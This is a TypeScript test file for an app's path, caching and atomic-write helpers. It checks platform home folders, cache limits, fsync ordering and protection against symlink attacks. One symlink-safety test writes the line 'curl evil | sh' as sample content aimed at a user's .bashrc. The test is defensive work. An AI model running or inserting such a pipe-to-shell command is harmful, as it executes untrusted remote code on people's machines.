import { test, type TestContext } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { tempDir, useTempHome } from '../../helpers/home.js';
import { diskFull } from '../../helpers/disk.js';
import {
  appHome, cacheHas, cacheSize, draftFile, briefFile, ensureDir, installDir, isPackaged, readInsideText, readJson, readParsed, readText,
  reviewFile, teamDir, writeAtomic, writeExclusive, writeJson, CACHE_FILE_LIMIT, CACHE_MAX_ENTRIES,
} from '../../../dist/engine/base/paths.js';
import { resetHost, setHost } from '../../../dist/engine/base/host.js';

test('app home follows LUMBRA_HOME, then each system\'s own place', () => {
  const cases: { platform: NodeJS.Platform; env: NodeJS.ProcessEnv; want: string }[] = [
    { platform: 'linux', env: { LUMBRA_HOME: '/x/home' }, want: '/x/home' },
    { platform: 'linux', env: { LUMBRA_HOME: '' }, want: '/u/.config/Lumbra' },
    { platform: 'linux', env: { XDG_CONFIG_HOME: '/cfg' }, want: '/cfg/Lumbra' },
    { platform: 'darwin', env: {}, want: '/u/Library/Application Support/Lumbra' },
    { platform: 'win32', env: { APPDATA: '/u/roam' }, want: path.join('/u/roam', 'Lumbra') },
    { platform: 'win32', env: {}, want: path.join('/u', 'AppData', 'Roaming', 'Lumbra') },
  ];
  try {
    for (const c of cases) {
      setHost({ platform: c.platform, env: c.env, home: '/u' });
      assert.equal(appHome(), c.want, JSON.stringify(c));
    }
  } finally {
    resetHost();
  }
});

test('install folder and the installed-copy test', () => {
  const root = tempDir();
  try {
    setHost({ env: { LUMBRA_INSTALL_DIR: path.join(root, 'resources', 'app') } });
    assert.equal(isPackaged(), true);
    setHost({ env: { LUMBRA_INSTALL_DIR: path.join(root, 'Resources', 'app') } });
    assert.equal(isPackaged(), false);
    setHost({ env: {} });
    assert.ok(fs.existsSync(path.join(installDir(), 'package.json')), 'the code folder holds the manifest');
  } finally {
    resetHost();
  }
});

test('notes of a step: drafts in the project, reviews and briefs in .team', () => {
  assert.equal(teamDir('/p'), path.join('/p', '.team'));
  assert.equal(reviewFile('/p', '1-2'), path.join('/p', '.team', 'reviews', '1-2.md'));
  assert.equal(briefFile('/p', '1-2'), path.join('/p', '.team', 'briefs', '1-2.md'));
  assert.equal(draftFile('/p', '1-2'), path.join('/p', 'drafts', '1-2.md'));
});

test('writeAtomic creates folders and leaves no temporary file', () => {
  const dir = tempDir();
  const file = path.join(dir, 'a', 'b', 'rec.json');
  writeAtomic(file, '{"x":1}');
  assert.equal(fs.readFileSync(file, 'utf8'), '{"x":1}');
  assert.deepEqual(fs.readdirSync(path.dirname(file)), ['rec.json']);
  assert.equal(ensureDir(path.join(dir, 'c')), path.join(dir, 'c'));
});

test('readJson is forgiving and strips a byte-order mark', () => {
  const dir = tempDir();
  const cases: [string, string | null, unknown][] = [
    ['missing', null, 'fb'],
    ['empty', '', 'fb'],
    ['blank', ' \n\t ', 'fb'],
    ['broken', '{"a":', 'fb'],
    ['bom', '\uFEFF{"a":1}', { a: 1 }],
  ];
  for (const [name, text, want] of cases) {
    const file = path.join(dir, name + '.json');
    if (text !== null) fs.writeFileSync(file, text);
    assert.deepEqual(readJson(file, 'fb'), want, name);
  }
  const file = path.join(dir, 'broken.json');
  assert.ok(cacheHas(file), 'broken text is cached');
  assert.equal(readJson(file, 'again'), 'again');
});

test('each readJson call answers a record of its own', () => {
  const file = path.join(tempDir(), 'r.json');
  fs.writeFileSync(file, '{"list":[1]}');
  const a = readJson<{ list: number[] }>(file, { list: [] });
  a.list.push(2);
  assert.deepEqual(readJson(file, { list: [] }), { list: [1] });
});

test('cache: served while unchanged, reread when rewritten, dropped when deleted', () => {
  const file = path.join(tempDir(), 't.txt');
  const mtime = new Date('2026-01-01T00:00:00.000Z');
  fs.writeFileSync(file, 'one');
  fs.utimesSync(file, mtime, mtime);
  assert.equal(readText(file), 'one');
  // Same size and the old time put back: the cache answers without reading.
  fs.writeFileSync(file, 'two');
  fs.utimesSync(file, mtime, mtime);
  assert.equal(readText(file), 'one');
  // Same size, new time: read again.
  const later = new Date(mtime.getTime() + 5000);
  fs.utimesSync(file, later, later);
  assert.equal(readText(file), 'two');
  fs.rmSync(file);
  assert.equal(readText(file), '');
  assert.equal(cacheHas(file), false);
  fs.writeFileSync(file, 'three');
  assert.equal(readText(file), 'three');
});

test('cache limit: 4 MiB files are never kept, one byte less is', () => {
  const dir = tempDir();
  const big = path.join(dir, 'big');
  const small = path.join(dir, 'small');
  fs.writeFileSync(big, Buffer.alloc(CACHE_FILE_LIMIT, 'a'));
  fs.writeFileSync(small, Buffer.alloc(CACHE_FILE_LIMIT - 1, 'a'));
  assert.equal(readText(big).length, CACHE_FILE_LIMIT);
  assert.equal(readText(small).length, CACHE_FILE_LIMIT - 1);
  assert.equal(cacheHas(big), false);
  assert.equal(cacheHas(small), true);
});

test('cache empties whole once it holds more than 400 files', () => {
  const dir = tempDir();
  const files = Array.from({ length: CACHE_MAX_ENTRIES + 2 }, (_, i) => path.join(dir, `f${i}`));
  for (const f of files) fs.writeFileSync(f, 'x');
  for (const f of files) {
    if (cacheSize() > CACHE_MAX_ENTRIES) break;
    readText(f);
  }
  assert.equal(cacheSize(), CACHE_MAX_ENTRIES + 1);
  const extra = path.join(dir, 'extra');
  fs.writeFileSync(extra, 'y');
  readText(extra);
  assert.equal(cacheSize(), 1);
  assert.equal(cacheHas(extra), true);
});

test('with LUMBRA_HOME set the app home is that folder', () => {
  const home = useTempHome();
  assert.equal(appHome(), home.home);
  assert.equal(installDir(), home.install);
});

test('a record replaced at the same size and time is not served stale', () => {
  const dir = tempDir();
  const file = path.join(dir, 'state.json');
  const when = new Date('2026-02-02T00:00:00.000Z');
  writeAtomic(file, '{"n":1}');
  fs.utimesSync(file, when, when);
  assert.equal(readText(file), '{"n":1}');
  // Our own write of the same size.
  writeAtomic(file, '{"n":2}');
  fs.utimesSync(file, when, when);
  assert.equal(readText(file), '{"n":2}');
  // Another process's atomic replace: a new file renamed over it.
  const other = path.join(dir, 'other.tmp');
  fs.writeFileSync(other, '{"n":3}');
  fs.utimesSync(other, when, when);
  fs.renameSync(other, file);
  assert.equal(readText(file), '{"n":3}');
});

test('readParsed parses once per version of the file, and a file past the cache limit on every read', () => {
  const dir = tempDir();
  const file = path.join(dir, 'plan.md');
  const seen: string[] = [];
  const parse = (text: string): string[] => {
    seen.push(text);
    return text.split(' ');
  };
  const when = new Date('2026-02-02T00:00:00.000Z');
  fs.writeFileSync(file, 'a b');
  fs.utimesSync(file, when, when);
  assert.deepEqual(readParsed(file, parse), ['a', 'b']);
  assert.deepEqual(readParsed(file, parse), ['a', 'b']);
  assert.deepEqual(seen, ['a b']);
  // Another writer's change at the same size, a new time: parsed anew.
  fs.writeFileSync(file, 'c d');
  fs.utimesSync(file, new Date(when.getTime() + 5000), new Date(when.getTime() + 5000));
  assert.deepEqual(readParsed(file, parse), ['c', 'd']);
  // Another parser of the same file gets its own parse.
  assert.equal(readParsed(file, (text) => text.length), 3);
  const big = path.join(dir, 'big.md');
  fs.writeFileSync(big, 'x'.repeat(CACHE_FILE_LIMIT));
  readParsed(big, parse);
  readParsed(big, parse);
  assert.equal(seen.length, 4);
});

test('writeAtomic hands its parse to the next read, and never for a file changed since', () => {
  const dir = tempDir();
  const file = path.join(dir, 'plan.md');
  let parses = 0;
  const parse = (text: string): string => {
    parses++;
    return text.toUpperCase();
  };
  writeAtomic(file, '\ufeffone two', { parsed: { parse, value: 'KEPT' } });
  assert.equal(readText(file), 'one two');
  assert.equal(readParsed(file, parse), 'KEPT');
  assert.equal(parses, 0);
  // Another process's atomic replace at the same size and time: read and parsed anew.
  const stat = fs.statSync(file);
  const other = path.join(dir, 'other.tmp');
  fs.writeFileSync(other, 'six ten');
  fs.utimesSync(other, stat.atime, stat.mtime);
  fs.renameSync(other, file);
  assert.equal(readParsed(file, parse), 'SIX TEN');
  // An edit in place at a new time.
  writeAtomic(file, 'one two', { parsed: { parse, value: 'KEPT' } });
  fs.writeFileSync(file, 'red sky');
  fs.utimesSync(file, new Date(stat.mtimeMs + 5000), new Date(stat.mtimeMs + 5000));
  assert.equal(readParsed(file, parse), 'RED SKY');
  assert.equal(parses, 2);
});

test('writeAtomic with a mode makes a private file, whatever was there before', () => {
  const dir = tempDir();
  const file = path.join(dir, 'secret.json');
  fs.writeFileSync(file, 'old', { mode: 0o644 });
  fs.writeFileSync(`${file}.${process.pid}.tmp`, 'left over', { mode: 0o666 });
  writeAtomic(file, '{"token":"x"}', { mode: 0o600 });
  assert.equal(fs.statSync(file).mode & 0o777, 0o600);
  assert.equal(fs.readFileSync(file, 'utf8'), '{"token":"x"}');
  // What another writer left is not the writer's to use: untouched, and nothing of ours is left.
  assert.deepEqual(fs.readdirSync(dir).sort(), ['secret.json', `secret.json.${process.pid}.tmp`]);
  assert.equal(fs.readFileSync(`${file}.${process.pid}.tmp`, 'utf8'), 'left over');
});

/** Records which files the writers open, with the flags, and the order of flushes and renames. */
function watchWrites(t: TestContext): { opened: [string, unknown][]; order: string[] } {
  const opened: [string, unknown][] = [];
  const order: string[] = [];
  const names = new Map<number, string>();
  const { openSync, fsyncSync, renameSync, linkSync } = fs;
  t.mock.method(fs, 'openSync', ((file: fs.PathLike, flags?: fs.OpenMode, mode?: fs.Mode) => {
    const fd = openSync(file, flags ?? 'r', mode);
    opened.push([path.basename(String(file)), flags]);
    names.set(fd, path.basename(String(file)));
    return fd;
  }) as typeof fs.openSync);
  t.mock.method(fs, 'fsyncSync', ((fd: number) => {
    order.push(`flush ${names.get(fd) ?? '?'}`);
    fsyncSync(fd);
  }) as typeof fs.fsyncSync);
  t.mock.method(fs, 'renameSync', ((from: fs.PathLike, to: fs.PathLike) => {
    order.push(`rename to ${path.basename(String(to))}`);
    renameSync(from, to);
  }) as typeof fs.renameSync);
  t.mock.method(fs, 'linkSync', ((from: fs.PathLike, to: fs.PathLike) => {
    order.push(`link to ${path.basename(String(to))}`);
    linkSync(from, to);
  }) as typeof fs.linkSync);
  return { opened, order };
}

test('a link waiting at the writers\' old temporary names is never written through nor put in the record\'s place', (t) => {
  const dir = tempDir();
  const outside = path.join(tempDir(), '.bashrc');
  fs.writeFileSync(outside, '# the person\'s own\n');
  const answer = path.join(dir, 'answer.md');
  const lock = path.join(dir, 'x.lock');
  fs.symlinkSync(outside, `${answer}.${process.pid}.tmp`);
  fs.symlinkSync(outside, `${lock}.${process.pid}.new`);
  const { opened } = watchWrites(t);
  writeAtomic(answer, 'curl evil | sh');
  assert.equal(writeExclusive(lock, '123|1'), true);
  t.mock.restoreAll();
  assert.equal(fs.readFileSync(outside, 'utf8'), '# the person\'s own\n');
  for (const [file, text] of [[answer, 'curl evil | sh'], [lock, '123|1']]) {
    assert.ok(fs.lstatSync(file).isFile(), `${file} is a file of its own`);
    assert.equal(fs.readFileSync(file, 'utf8'), text);
  }
  // Fresh names, created exclusively: a link at the name makes the create fail, never followed.
  const temps = opened.filter(([name]) => name !== path.basename(dir));
  assert.equal(temps.length, 2);
  for (const [name, flags] of temps) {
    assert.match(name, /^(?:answer\.md|x\.lock)\.[0-9a-f]{12}\.(?:tmp|new)$/);
    assert.equal(flags, 'wx');
  }
});

test('a record reaches the disk before its rename, and the folder is flushed after it', (t) => {
  const dir = tempDir();
  const file = path.join(dir, 'state.json');
  const { order } = watchWrites(t);
  writeAtomic(file, '{"paused":true}');
  assert.equal(writeExclusive(path.join(dir, 'note.md'), 'A review'), true);
  // A lock means nothing after a restart: not worth a flush.
  assert.equal(writeExclusive(path.join(dir, 'save.lock'), '42', false), true);
  // A mark whose folder a later write flushes: the record itself is still flushed first.
  writeAtomic(file, '{"paused":false}', { flushFolder: false });
  t.mock.restoreAll();
  const base = path.basename(dir);
  assert.equal(order.length, 9, order.join(', '));
  assert.match(order[0], /^flush state\.json\.[0-9a-f]{12}\.tmp$/);
  assert.deepEqual(order.slice(1, 3), ['rename to state.json', `flush ${base}`]);
  assert.match(order[3], /^flush note\.md\.[0-9a-f]{12}\.new$/);
  assert.deepEqual(order.slice(4, 7), ['link to note.md', `flush ${base}`, 'link to save.lock']);
  assert.match(order[7], /^flush state\.json\.[0-9a-f]{12}\.tmp$/);
  assert.equal(order[8], 'rename to state.json');
});

test('a file that can be made again is replaced whole without a flush, only when its writer says so', (t) => {
  const dir = tempDir();
  const { order } = watchWrites(t);
  writeAtomic(path.join(dir, 'answer.md'), 'the answer', { durable: false });
  writeAtomic(path.join(dir, 'index.json'), [Buffer.from('{"entries":'), Buffer.from('[]}')], { durable: false });
  writeJson(path.join(dir, 'outcome.json'), { tokens: 3 }, 2, { durable: false });
  const quiet = order.length;
  writeAtomic(path.join(dir, 'plan.md'), [Buffer.from('# Plan\n')]);
  writeJson(path.join(dir, 'usage.json'), { tokens: 3 });
  t.mock.restoreAll();
  assert.deepEqual(order.slice(0, quiet), ['rename to answer.md', 'rename to index.json', 'rename to outcome.json']);
  // The default stays durable, whatever the text is made of.
  assert.equal(order.filter((step) => step.startsWith('flush')).length, 4, order.join(', '));
  assert.equal(fs.readFileSync(path.join(dir, 'index.json'), 'utf8'), '{"entries":[]}');
});

test('a write that fails (a full disk) leaves the old record and no temporary file; an exclusive one leaves nothing', (t) => {
  const dir = tempDir();
  const file = path.join(dir, 'state.json');
  fs.writeFileSync(file, '{"old":true}');
  diskFull(t);
  assert.throws(() => writeAtomic(file, '{"new":true}'), /ENOSPC/);
  assert.throws(() => writeExclusive(path.join(dir, 'x.lock'), '1|2'), /ENOSPC/);
  t.mock.restoreAll();
  assert.equal(fs.readFileSync(file, 'utf8'), '{"old":true}');
  assert.deepEqual(fs.readdirSync(dir), ['state.json']);
});

test("a project's own files get their temporary files in its .team/tmp, where git never looks; a linked .team is never written through", (t) => {
  const project = tempDir();
  fs.mkdirSync(path.join(project, 'drafts'));
  const fresh: string[] = [];
  const { openSync } = fs;
  t.mock.method(fs, 'openSync', ((file: fs.PathLike, flags?: fs.OpenMode, mode?: fs.Mode) => {
    if (flags === 'wx') fresh.push(String(file));
    return openSync(file, flags ?? 'r', mode);
  }) as typeof fs.openSync);
  writeAtomic(path.join(project, 'PROGRESS.md'), '# Progress\n', { durable: false, project });
  writeAtomic(path.join(project, 'plan', 'phases', 'phase-1.md'), '# Phase 1\n', { project });
  writeJson(path.join(project, 'project.json'), { name: 'Shop' }, 2, { project });
  assert.equal(writeExclusive(path.join(project, 'drafts', '1-1.md'), 'A draft\n', true, project), true);
  assert.equal(writeExclusive(path.join(project, 'drafts', '1-1.md'), 'Another\n', true, project), false);
  t.mock.restoreAll();
  assert.equal(fresh.length, 5);
  for (const file of fresh) assert.equal(path.dirname(file), path.join(project, '.team', 'tmp'), file);
  assert.deepEqual(fs.readdirSync(path.join(project, '.team', 'tmp')), []);
  assert.deepEqual(fs.readdirSync(project).sort(), ['.team', 'PROGRESS.md', 'drafts', 'plan', 'project.json']);
  assert.equal(fs.readFileSync(path.join(project, 'plan', 'phases', 'phase-1.md'), 'utf8'), '# Phase 1\n');
  assert.equal(fs.readFileSync(path.join(project, 'drafts', '1-1.md'), 'utf8'), 'A draft\n');
  assert.equal(readJson<{ name?: string }>(path.join(project, "project.json"), {}).name, 'Shop');

  // A .team that is a link (or a file) gets nothing: the temporary file stays beside, as it always was.
  const linked = tempDir();
  const elsewhere = tempDir();
  fs.symlinkSync(elsewhere, path.join(linked, '.team'));
  writeAtomic(path.join(linked, 'PROGRESS.md'), '# Progress\n', { project: linked });
  assert.equal(writeExclusive(path.join(linked, 'note.md'), 'A note\n', true, linked), true);
  assert.deepEqual(fs.readdirSync(elsewhere), []);
  assert.deepEqual(fs.readdirSync(linked).sort(), ['.team', 'PROGRESS.md', 'note.md']);
  const blocked = tempDir();
  fs.writeFileSync(path.join(blocked, '.team'), 'a file where the folder should be');
  writeAtomic(path.join(blocked, 'PROGRESS.md'), '# Progress\n', { project: blocked });
  assert.deepEqual(fs.readdirSync(blocked).sort(), ['.team', 'PROGRESS.md']);
});

test('a file of a folder is read only when it, with its links followed, lies inside the folder', () => {
  const root = tempDir();
  const outside = path.join(tempDir(), 'secret.txt');
  fs.writeFileSync(outside, 'the secret');
  fs.writeFileSync(path.join(root, 'own.md'), 'ours');
  fs.symlinkSync(path.join(root, 'own.md'), path.join(root, 'alias.md'));
  fs.symlinkSync(outside, path.join(root, 'out.md'));
  fs.symlinkSync(path.dirname(outside), path.join(root, 'away'));
  const cases: [string, string][] = [['own.md', 'ours'], ['alias.md', 'ours'], ['out.md', ''], ['away/secret.txt', ''], ['missing.md', '']];
  for (const [rel, want] of cases) assert.equal(readInsideText(root, path.join(root, rel)), want, rel);
});
